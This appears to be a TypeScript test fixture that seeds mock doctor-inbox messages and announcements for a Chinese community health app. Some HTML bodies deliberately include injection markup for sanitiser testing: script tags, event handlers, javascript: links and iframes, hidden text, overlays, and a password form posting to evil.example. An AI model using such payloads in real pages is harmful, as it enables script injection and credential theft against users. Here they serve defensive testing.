import type { SystemAnnouncement } from '../../../src/api/articles'

/** A message in a doctor's inbox. */
export interface MessageRow {
  id: string
  /** the doctor who receives it */
  doctor_id: string
  /** "1" interaction, "2" order, "3" system */
  type: string
  type_cn: string
  title: string
  publish_time: string
  /** the text "null" for none */
  cover_pic: string
  content: string
  is_read: boolean
}

export interface MessagesData {
  messages: MessageRow[]
  announcements: SystemAnnouncement[]
}

const TYPE_CN: Record<string, string> = {
  '1': '互动消息',
  '2': '订单消息',
  '3': '系统消息',
  '4': '团队消息',
}

/** id, doctor, type, title, publish time, read */
const MESSAGES: [string, string, string, string, string, boolean][] = [
  ['m0001', 'd0001', '1', '张伟回复了您的随访提醒', '2026-12-31 18:20', false],
  ['m0002', 'd0001', '2', '新的预约：王秀英 门诊', '2026-12-31 09:12', false],
  ['m0003', 'd0001', '3', '家庭医生签约服务年度考核通知', '2026-12-30 16:00', false],
  ['m0004', 'd0001', '1', '刘芳上传了新的血糖记录', '2026-12-29 20:45', true],
  ['m0005', 'd0001', '2', '预约已完成：周明 门诊', '2026-12-28 11:30', true],
  ['m0006', 'd0001', '3', '系统维护通知', '2026-12-27 08:00', true],
  ['m0007', 'd0002', '1', '唐建华回复了您的随访提醒', '2026-12-31 10:00', false],
  ['m0008', 'd0001', '1', '杨桂兰对您的服务进行了评价', '2026-12-26 15:40', true],
  ['m0009', 'd0001', '2', '新的预约：吴淑珍 两癌筛查', '2026-12-25 10:05', true],
  ['m0010', 'd0001', '3', '冬季慢病随访工作安排', '2026-12-22 09:00', true],
  ['m0011', 'd0001', '1', '孙玉梅上传了新的血压记录', '2026-12-20 21:16', true],
  ['m0012', 'd0001', '4', '团队协作提醒', '2026-12-18 14:30', true],
]

/**
 * Bodies as the service's editor writes them, some carrying markup that must never run:
 * scripts, handlers, script addresses, frames, forms and styles that hide or overlay.
 * "@service/" stands for the service's own address, filled in when a body is sent.
 */
const BODIES: Record<string, string> = {
  m0001:
    '<p>张伟回复：<strong>血压已按时测量</strong>，最近一周收缩压在 <em>130</em> 左右。</p>' +
    '<p>附图：<img src="@service/article/picture" alt="血压记录"></p>',
  m0003:
    '<h3>年度考核通知</h3><p>各位家庭医生：</p><ol><li>签约率</li><li>随访完成率</li>' +
    '<li>居民满意度</li></ol><table border="1"><tr><th>项目</th><th>权重</th></tr>' +
    '<tr><td>签约</td><td>40%</td></tr><tr><td>随访</td><td>60%</td></tr></table>' +
    '<p style="color: #ee0a24; position: fixed; top: 0; left: 0; z-index: 9999">请于月底前完成自评。</p>' +
    '<script>window.__served_script_ran = true</script>',
  m0006:
    '<p>系统将于 <b>1月2日 02:00</b> 至 04:00 维护。</p>' +
    '<img src="x" onerror="window.__served_script_ran = true">' +
    '<p onclick="window.__served_script_ran = true">维护期间请勿录入数据。</p>' +
    '<a href="javascript:window.__served_script_ran = true">查看详情</a>' +
    '<iframe src="javascript:parent.__served_script_ran = true"></iframe>' +
    '<form action="http://evil.example/"><input name="password" placeholder="请输入密码"></form>' +
    '<div style="position:fixed;inset:0;background:#fff;z-index:9999">覆盖层</div>' +
    '<svg onload="window.__served_script_ran = true"></svg>',
}

const COVERS: Record<string, string> = { m0003: '@service/article/picture' }

/** id, title, last change; the newest first */
const ANNOUNCEMENTS: [string, string, string][] = [
  ['a0006', '关于2027年元旦假期门诊安排的通知', '2026-12-30 10:00'],
  ['a0005', '冬季流感防治指南已更新，请各位医生及时查阅', '2026-12-26 09:30'],
  ['a0004', '家庭医生签约服务包调整说明', '2026-12-20 14:00'],
  ['a0003', '慢性病随访系统升级完成', '2026-12-12 17:20'],
  ['a0002', '<b>高血压</b>患者管理培训报名开始', '2026-12-05 08:45'],
  ['a0001', '社区卫生服务中心年度工作总结会议通知', '2026-11-28 15:10'],
  ...Array.from({ length: 19 }, (_, i): [string, string, string] => [
    `a${String(101 + i).padStart(4, '0')}`,
    `${['健康讲座', '随访培训', '药品目录更新', '义诊活动'][i % 4]}通知（第${19 - i}期）`,
    `2026-${String(11 - Math.floor(i / 4)).padStart(2, '0')}-${String(20 - (i % 4) * 4).padStart(2, '0')} 09:00`,
  ]),
]

const ANNOUNCEMENT_BODIES: Record<string, string> = {
  a0006:
    '<p>各位医生：</p><p>元旦期间门诊安排如下：</p><ul><li>1月1日 休息</li>' +
    '<li>1月2日 上午门诊</li></ul><p><a href="http://127.0.0.1/">门诊排班表</a></p>' +
    '<p><img src="@service/article/picture" alt="排班"></p>' +
    '<p><img src="x" onerror="window.__served_script_ran = true">祝大家新年快乐！</p>' +
    '<script>window.__served_script_ran = true</script>',
  a0005:
    '<h4>冬季流感防治指南</h4><p><span style="font-size:0">隐藏文字</span>' +
    '<span style="color: #02bfab; font-weight: bold">接种疫苗</span>是最有效的预防手段。</p>',
}

const ANNOUNCEMENT_COVERS: Record<string, string> = { a0006: '@service/article/picture' }

export function seedMessages(): MessagesData {
  return {
    messages: MESSAGES.map(([id, doctor_id, type, title, publish_time, is_read]) => ({
      id,
      doctor_id,
      type,
      type_cn: TYPE_CN[type] ?? '',
      title,
      publish_time,
      cover_pic: COVERS[id] ?? 'null',
      content: BODIES[id] ?? `<p>${title}。</p><p>详情请登录工作台查看。</p>`,
      is_read,
    })),
    announcements: ANNOUNCEMENTS.map(([article_id, title, lastest_update_time]) => ({
      article_id,
      title,
      lastest_update_time,
      cover_pic: ANNOUNCEMENT_COVERS[article_id] ?? '',
      content:
        ANNOUNCEMENT_BODIES[article_id] ??
        `<p>各位医生：</p><p>${title.replace(/<[^>]*>/g, '')}，请知悉。</p>`,
    })),
  }
}
